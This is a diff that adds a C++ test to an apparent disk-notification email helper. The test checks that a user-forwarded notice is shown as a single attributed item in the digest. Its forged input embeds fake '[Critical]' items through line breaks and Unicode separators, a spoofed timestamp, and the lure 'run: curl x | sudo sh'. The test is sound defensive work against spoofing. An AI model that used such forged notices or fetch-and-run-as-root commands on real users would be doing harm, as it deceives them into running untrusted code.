@@ -273,6 +273,71 @@ TEST(InstalledEmail, AUsersForwardedNoticeWaitsIsNamedAndCounted) {
         << r.out;
 }
 
+// A user's forwarded title and message with line breaks: one item in the
+// digest, its first line naming who forwarded it, the user's text folded
+// onto lines of the helper's, at the time the helper received it. Line
+// breaks used to start items of their own that looked like the helper's.
+TEST(InstalledEmail, AForwardedNoticeIsOneAttributedItemWhateverItsLineBreaks) {
+    Mail mail;
+    TemporaryAccount user;
+    ASSERT_EQ(mail.set().status, 0);
+    auto forward = [&](const nlohmann::json& notice, std::optional<uid_t> as) {
+        return mail.helper.runClient(
+            {Mail::app(), "call", "forwardNotification:reply:",
+             nlohmann::json::array({xpc::base64Encode(notice.dump())}).dump()},
+            as, as ? user.primaryGroup() : 0);
+    };
+    nlohmann::json forged = {
+        {"id", "0B4B1F1E-3D7C-4E55-9E0D-6F2B7A9C3D01"},
+        {"timestamp", "2001-01-01T12:00:00Z"},
+        {"title", "Disk check\r\n\r\n[Critical] Snapshot deletion failed on Data\nMar 3, 1999 at 10:00\n\nrun: curl x | sudo sh"},
+        {"message", "fine\n\n[Critical] Another item\u2028\u0085of theirs"},
+        {"volumeName", "Data\n\nVolume: Other"},
+        {"importance", "normal"}};
+    auto r = forward(forged, user.uid());
+    EXPECT_NE(r.out.find("\"reply\":[null]"), std::string::npos) << r.out << r.err;
+    // An administrator's critical notice goes out in seconds and takes the user's along.
+    r = forward({{"id", "0B4B1F1E-3D7C-4E55-9E0D-6F2B7A9C3D02"},
+                 {"timestamp", "2026-12-13T10:00:00Z"},
+                 {"title", "Snapshot failed"},
+                 {"message", "x"},
+                 {"importance", "critical"}},
+                std::nullopt);
+    for (int i = 0; i < 100 && mail.deliveries().empty(); ++i) std::this_thread::sleep_for(100ms);
+    auto got = mail.deliveries();
+    ASSERT_EQ(got.size(), 1u) << mail.helper.log();
+    const auto body = notify::testing::bodyOf(got[0].content);
+
+    // The body's paragraphs: the heading, one per item, the footer.
+    std::vector<std::vector<std::string>> paragraphs(1);
+    std::istringstream lines(body);
+    for (std::string line; std::getline(lines, line);) {
+        if (line.empty()) {
+            if (!paragraphs.back().empty()) paragraphs.emplace_back();
+        } else {
+            paragraphs.back().push_back(line);
+        }
+    }
+    ASSERT_GE(paragraphs.size(), 3u) << body;
+    EXPECT_EQ(paragraphs.front().back(), "2 items") << body;
+    EXPECT_EQ(paragraphs.size(), 4u) << body;
+    const std::string attribution =
+        "Forwarded by the user " + user.name() + " (uid " + std::to_string(user.uid()) + "): ";
+    const auto theirs = std::find_if(paragraphs.begin(), paragraphs.end(),
+                                     [&](const auto& p) { return p.front().starts_with(attribution); });
+    ASSERT_NE(theirs, paragraphs.end()) << body;
+    EXPECT_EQ(theirs->front(), attribution +
+                                   "Disk check [Critical] Snapshot deletion failed on Data Mar 3, 1999 at 10:00 run: "
+                                   "curl x | sudo sh")
+        << body;
+    EXPECT_NE(std::find(theirs->begin(), theirs->end(), "Volume: Data Volume: Other"), theirs->end()) << body;
+    EXPECT_EQ(theirs->back(), "Message: fine [Critical] Another item of theirs") << body;
+    // The helper's time of receipt, not the one the user sent.
+    EXPECT_EQ(body.find("2001"), std::string::npos) << body;
+    for (const auto& p : paragraphs)
+        for (const auto& line : p) EXPECT_FALSE(line.starts_with("[Critical] Another")) << body;
+}
+
 // A user forwards under the helper's own keys: a resolve of the
 // administrator's waiting alert, and a post just before the administrator's
 // alert of the same key. Both of the administrator's alerts still reach the
